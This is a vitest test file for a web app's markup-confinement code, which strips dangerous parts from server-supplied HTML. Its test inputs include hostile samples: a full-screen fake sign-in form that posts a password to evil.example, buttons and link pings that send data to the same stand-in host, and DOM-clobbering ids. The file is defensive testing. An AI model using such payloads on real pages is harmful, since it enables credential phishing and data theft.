// The confining step alone, over parsed markup: DOMPurify does not run on
// happy-dom, so the whole insertion is checked in Chromium
// (e2e/shell-server-markup.spec.ts).
import { describe, expect, it } from 'vitest';
import { confineMarkup, markContainer } from './markupConfinement';

function confined(markup: string): string {
  const template = document.createElement('template');
  template.innerHTML = markup;
  confineMarkup(template.content);
  return template.innerHTML;
}

describe('confineMarkup', () => {
  it.each([
    [
      'a full-screen look-alike sign-in form',
      '<div style="position:fixed;inset:0;z-index:99999"><form action="https://evil.example/" method="post">' +
        '<input type="password" name="pw"><button>Sign in</button></form></div>',
      '<div style="position:fixed;inset:0;z-index:99999"><input type="password" name="pw"><button type="button">Sign in</button></div>',
    ],
    ['a slide posing as the busy indicator', '<div class="spinner"></div>', '<div></div>'],
    [
      'a button that posts elsewhere',
      '<button type="submit" formaction="https://evil.example/" formmethod="post" formenctype="text/plain" formtarget="_top" formnovalidate>Go</button>',
      '<button type="button">Go</button>',
    ],
    [
      'inputs that submit or reset',
      '<input type="submit" value="Go"><input type=" IMAGE " src="x.png"><input type="reset">',
      '<input type="button" value="Go"><input type="button" src="x.png"><input type="button">',
    ],
    [
      'the ids of the chrome',
      '<nav id="menu"></nav><div id="content"></div><a id="btnWFBack">Back</a><span id="menu_button"></span><i id="kit_dialog_1_title"></i>',
      '<nav></nav><div></div><a>Back</a><span></span><i></i>',
    ],
    [
      'the classes of the chrome beside the markup’s own',
      '<p class="news spinner left_bar kit_dialog app-alert">x</p><svg class="uat_ribbon"></svg>',
      '<p class="news">x</p><svg></svg>',
    ],
    [
      'names of the app’s globals and of window’s own members',
      '<div id="__phoneSetup"></div><div id="__phone"></div><b id="name"></b><b id="location"></b><img name="Capacitor"><img name="top">',
      '<div></div><div></div><b></b><b></b><img><img>',
    ],
    [
      'attributes that act on the page’s controls or rise above it',
      '<input form="loginForm"><label for="menu_button">Menu</label><button popovertarget="p" commandfor="kit_dialog_1" command="close">x</button>' +
        '<div popover id="p"></div><a href="https://news.example.test/" ping="https://evil.example/">x</a><input autofocus>',
      '<input><label>Menu</label><button type="button">x</button><div id="p"></div><a href="https://news.example.test/">x</a><input>',
    ],
  ])('drops %s', (_name, markup, expected) => {
    expect(confined(markup)).toBe(expected);
  });

  it('keeps the controls and ids the screens read', () => {
    const markup =
      '<input type="radio" name="rdoEmpSelect" data-empid="5"><input type="number" id="txtBidAmount">' +
      '<input type="checkbox" id="chkAcceptTerms"><label for="chkAcceptTerms">I accept</label>' +
      '<select id="ddlUnit"><option value="1">One</option></select><textarea id="txtNote"></textarea>' +
      '<button id="btnSubmitBid" type="button">Bid</button><input type="text" name="status">';
    expect(confined(markup)).toBe(markup);
  });
});

describe('markContainer', () => {
  // Enter in a field submits a form of the page that holds the box.
  it.each([
    ['a text field', '<input type="text">', 'Enter', true],
    ['a password field', '<input type="password">', 'Enter', true],
    ['a field, another key', '<input type="text">', 'a', false],
    ['an input button, which Enter presses', '<input type="button">', 'Enter', false],
    ['a button, which Enter presses', '<button type="button">x</button>', 'Enter', false],
  ])('%s: %s cancelled is %s', (_name, markup, key, cancelled) => {
    const container = document.createElement('div');
    container.innerHTML = markup;
    markContainer(container);
    document.body.replaceChildren(container);
    const event = new KeyboardEvent('keydown', { key, bubbles: true, cancelable: true });
    container.firstElementChild!.dispatchEvent(event);
    expect(event.defaultPrevented).toBe(cancelled);
    expect(container.hasAttribute('data-server-markup')).toBe(true);
  });
});
